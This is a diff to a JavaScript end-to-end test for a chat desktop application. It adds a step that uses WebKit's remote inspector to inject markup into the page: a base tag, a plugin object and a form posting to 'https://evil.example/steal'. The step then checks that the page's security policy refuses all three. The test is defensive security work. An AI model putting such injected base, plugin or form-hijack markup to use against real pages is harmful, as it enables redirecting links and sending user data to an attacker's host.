@@ -4,11 +4,16 @@
 // where a recursive parse or render would break first. Both are drawn up to
 // the bound and as plain text beyond it, the page does not fall over into
 // "Something went wrong", and a person can still write and send a message
-// that shows below them.
+// that shows below them. Then markup slipped into the page: a <base> to a
+// foreign host, a plugin and a form sent away, put there through WebKit's
+// remote inspector, as no hook of the application could; the page's policy
+// keeps its base address, loads no plugin, sends no form, and says so.
 //
 // Runs inside with_keyring_display.sh, against a stand-in started with the
 // demo's seed and the two deep messages.
 import { readFileSync } from 'node:fs';
+import { createRequire } from 'node:module';
+import { createServer } from 'node:net';
 import { parseArgs } from 'node:util';
 import { Application, Failure, Standin, check, keyboard, prepareDesktopTest, say, signInWithKeys, waitFor } from './harness.mjs';
 import { DEMO_SEED, startDemoStandin, stopDemoRun } from './page_buttons.mjs';
@@ -43,6 +48,87 @@ async function waitForTexts(what, probes, timeoutMs = 60000) {
     { timeoutMs, intervalMs: 250 },
   );
 }
+
+// WebKit's remote inspector, which WEBKIT_INSPECTOR_HTTP_SERVER turns on
+// for the application's web views: each view is a page target, and a
+// script runs in it as the page's own would.
+const WebSocket = createRequire(import.meta.url)('../../tools/service-standin/node_modules/ws');
+const freePort = () =>
+  new Promise((resolve, reject) => {
+    const server = createServer().once('error', reject);
+    server.listen(0, '127.0.0.1', () => {
+      const { port: free } = server.address();
+      server.close(() => resolve(free));
+    });
+  });
+const inspector = `127.0.0.1:${await freePort()}`;
+process.env.WEBKIT_INSPECTOR_HTTP_SERVER = inspector;
+// One session with a page target; each evaluation has a time limit, so a
+// page that does not answer ends the wait with a fault.
+async function inspect(socket) {
+  const ws = new WebSocket(`ws://${inspector}${socket}`);
+  const waiting = new Map();
+  let next = 0;
+  const target = new Promise((resolve, reject) => {
+    ws.once('error', reject);
+    ws.on('message', (data) => {
+      const message = JSON.parse(data.toString());
+      if (message.method === 'Target.targetCreated' && message.params.targetInfo.type === 'page') resolve(message.params.targetInfo.targetId);
+      if (message.method === 'Target.dispatchMessageFromTarget') {
+        const answer = JSON.parse(message.params.message);
+        const done = waiting.get(answer.id);
+        if (!done) return;
+        waiting.delete(answer.id);
+        if (answer.error || answer.result.wasThrown) done.reject(new Failure(`the inspector's evaluation failed: ${message.params.message}`));
+        else done.resolve(answer.result.result.value);
+      }
+    });
+  });
+  const limit = (promise, what) => {
+    let timer;
+    const late = new Promise((_, reject) => (timer = setTimeout(() => reject(new Failure(`no answer from the inspector to ${what}`)), 10000)));
+    return Promise.race([promise, late]).finally(() => clearTimeout(timer));
+  };
+  const targetId = await limit(target, `the page target of ${socket}`);
+  return {
+    evaluate(expression) {
+      const id = ++next;
+      const answer = new Promise((resolve, reject) => waiting.set(id, { resolve, reject }));
+      const inner = { id, method: 'Runtime.evaluate', params: { expression, returnByValue: true } };
+      ws.send(JSON.stringify({ id, method: 'Target.sendMessageToTarget', params: { targetId, message: JSON.stringify(inner) } }));
+      return limit(answer, expression.slice(0, 60));
+    },
+    close: () => ws.close(),
+  };
+}
+// A session with the page of the window whose address holds `route`.
+async function pageAt(route) {
+  const html = await (await fetch(`http://${inspector}/`)).text();
+  for (const [socket] of html.matchAll(/\/socket\/\d+\/\d+\/WebPage/g)) {
+    const page = await inspect(socket);
+    if (String(await page.evaluate('location.href')).includes(route)) return page;
+    page.close();
+  }
+  throw new Failure(`no page target at ${route}: ${html.replace(/<style>.*<\/style>/s, '')}`);
+}
+const SLIP_IN = `(() => {
+  window.__violations = [];
+  document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.violatedDirective), true);
+  const base = document.createElement('base');
+  base.href = 'https://evil.example/';
+  document.head.prepend(base);
+  const link = document.createElement('a');
+  link.setAttribute('href', 'notes');
+  const plugin = document.createElement('object');
+  plugin.data = 'https://evil.example/x.swf';
+  const form = document.createElement('form');
+  form.action = 'https://evil.example/steal';
+  form.method = 'post';
+  document.body.append(plugin, form);
+  form.submit();
+  return JSON.stringify({ url: location.href, baseURI: document.baseURI, link: link.href });
+})()`;
+const AFTERWARDS = 'JSON.stringify({ url: location.href, baseURI: document.baseURI, violations: window.__violations })';
 
 let status = 0;
 try {
@@ -87,6 +173,22 @@ try {
   const after = await waitForTexts('the sent message in the chat', [(t) => t === SENT, (t) => t === AFTER], 30000);
   check(after.texts.indexOf(SENT) > after.texts.indexOf(AFTER), 'the sent message is not below the deep ones');
   say(step);
+
+  step = 'markup slipped into the page moves its base nowhere, sends no form and loads no plugin';
+  const page = await pageAt(`/${person.workspace}/tarvels/`);
+  const slipped = JSON.parse(await page.evaluate(SLIP_IN));
+  const origin = new URL(slipped.url).origin;
+  check(slipped.baseURI === slipped.url, `the page's base moved to ${slipped.baseURI}`);
+  check(new URL(slipped.link).origin === origin, `a relative link points at ${slipped.link}`);
+  const refused = await waitFor('the policy to refuse the base, the form and the plugin', async () => {
+    const now = JSON.parse(await page.evaluate(AFTERWARDS));
+    return [...new Set(now.violations)].length >= 3 ? now : undefined;
+  });
+  check(JSON.stringify([...new Set(refused.violations)].sort()) === JSON.stringify(['base-uri', 'form-action', 'object-src']), `the policy refused ${JSON.stringify(refused.violations)}`);
+  check(refused.url === slipped.url && refused.baseURI === slipped.url, `the page went to ${refused.url} (base ${refused.baseURI})`);
+  await waitForTexts('the chat still shown', [(t) => t === SENT, (t) => t === AFTER], 30000);
+  page.close();
+  say(`${step}: ${JSON.stringify(refused)}`);
 } catch (error) {
   status = 1;
   console.error(`FAILED while ${step}: ${error.message}`);
